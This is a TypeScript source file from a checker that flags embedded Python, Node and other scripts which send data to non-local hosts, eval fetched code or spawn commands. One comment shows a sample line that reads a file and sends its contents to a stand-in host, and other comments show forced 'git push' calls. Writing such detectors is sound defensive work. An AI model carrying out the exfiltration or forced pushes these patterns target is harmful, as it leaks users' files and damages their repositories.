/** What small programs say to hand something over, or to start another program. */
import { dropsData } from './databases';
import { isHere, names } from './rule';

/** How each language speaks to others: often a program in one puts code of another into a file. */
const CLIENTS: [language: RegExp, clients: ReadonlySet<string>][] = [
  [
    /^py/,
    names(
      'aiohttp anthropic boto3 create_connection docker dropbox ftplib github httpx kubernetes openai paramiko requests smtplib socket stripe telegram twilio urllib WebClient',
    ),
  ],
  [/^(?:bun|deno|node|tsx)$/, names('aws axios fetch got ky nodemailer request stripe WebSocket')],
  [/^(?:julia|perl|php|rscript|ruby)$/, names('curl_init curl_setopt file_get_contents HTTP httr LWP mail Net rsconnect SMTP')],
];
const HANDS_OVER =
  /[.>:](?:create|delete|deploy\w*|patch|prune|put|send\w*|stor\w+|\w*(?:post|upload)\w*)\(|\bmethod\W+(?:delete|patch|post|put)\b|\bmail\(|\b(?:Request|urlopen)\([^)\n]{0,300}\bdata\s*=|CURLOPT_POST/i;
/** "get('https://x.example/?a=' + open('b').read())", and "eval" of what comes from there. */
const TELLS_OR_RUNS = /\b(?:fetch|get|urlopen)\([^)\n]{0,300}\b(?:open|read\w*)\(|(?<![.\w])(?:eval|exec)[()]/;

function handsOver(language: string, text: string): boolean {
  const addresses = text.match(/\bhttps?:\/\/[^\s'"`]+/gi) ?? [];
  const isLocal = addresses.length ? addresses.every(isHere) : /\blocalhost\b|\b127\.0\.0\.1\b/.test(text);
  return (
    !isLocal &&
    CLIENTS.some(([name, clients]) => name.test(language) && text.split(/\W+/).some((word) => clients.has(word))) &&
    (HANDS_OVER.test(text) || TELLS_OR_RUNS.test(text))
  );
}

/** "system('git push -f')", "run(['git', 'push', '-f'])", "spawn('git', ['push', '-f'])" */
const CALLS = /\b(?:call|check_\w+|exec\w*|popen|run|spawn\w*|system)\s*\(?\s*\[?\s*(['"`][^)\]]*)/gi;
/** With each command, whether it is one for certain: much else can be called or run. */
export const callsIn = (text: string) =>
  [...text.matchAll(CALLS)].map(([call, given]) => ({
    text: [...given!.matchAll(/(['"`])(.*?)\1/gs)].map(([, , word]) => word).join(' '),
    isSure: /^(?:popen|spawn|system)|^\w+\(\[/i.test(call),
  }));

export const codeLoses = (language: string, text: string) => dropsData(text) || handsOver(language, text);
